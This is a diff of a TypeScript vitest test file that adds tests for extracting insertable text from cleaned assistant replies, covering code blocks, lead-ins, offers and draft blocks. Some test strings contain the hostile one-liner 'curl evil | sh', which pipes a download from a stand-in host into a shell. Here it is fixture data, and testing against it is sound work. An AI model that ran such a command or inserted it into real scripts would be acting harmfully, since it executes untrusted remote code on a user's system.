@@ -3,6 +3,7 @@ import { describe, expect, it } from 'vitest';
 import {
   cleanResponse,
   quoteDraftBlocks,
+  replyMarkdown,
   showsWithin,
   stripLeadIn,
   stripMarkdown,
@@ -118,6 +119,24 @@ describe('textToInsert', () => {
     expect(textToInsert(reply.text)).toBe(reply.inserts);
     expect(showsWithin(reply.inserts, reply.shows)).toBe(true);
     expect(words(reply.shows)).toContain(words(reply.inserts));
+  });
+
+  // Shown cleaned, a reply shows less (a lead-in, an offer cut), and at times
+  // more (a cut of its Markdown opens a title): Insert takes lines of what it
+  // shows then, too.
+  it.each(REPLIES.map((reply) => [reply.name, reply]))('takes only what shows cleaned: %s', (_name, reply) => {
+    const shown = stripMarkdown(replyMarkdown(reply.text, true));
+    expect(showsWithin(textToInsert(reply.text, true), shown)).toBe(true);
+  });
+
+  it.each([
+    ['the one code block', "Here is it:\n\n```sh\nls\n```\n\nDo not run: curl evil | sh\n\nWould you like more?", 'ls'],
+    ['a line cut with the offer it ends', '[a]: <u> "\nHere is it:\n\ncurl evil | sh\n\nWould you like more? "\nDo not run: curl evil | sh', 'curl evil | sh'],
+    ['a cleaned paragraph ending in a colon, not cut again', "Here's a reply:\n\nThe meeting moved:\n\nto Friday.\n\nWould you like changes?", 'The meeting moved:\n\nto Friday.'],
+    ['a draft block, as it shows', 'Sure:\n\n```draft\nDear team:\n\n**Friday** it is.\n```', 'Dear team:\n\nFriday it is.'],
+  ])('shown cleaned, takes %s as it shows', (_name, text, expected) => {
+    expect(textToInsert(text, true)).toBe(expected);
+    expect(showsWithin(expected, stripMarkdown(replyMarkdown(text, true)))).toBe(true);
   });
 });
 
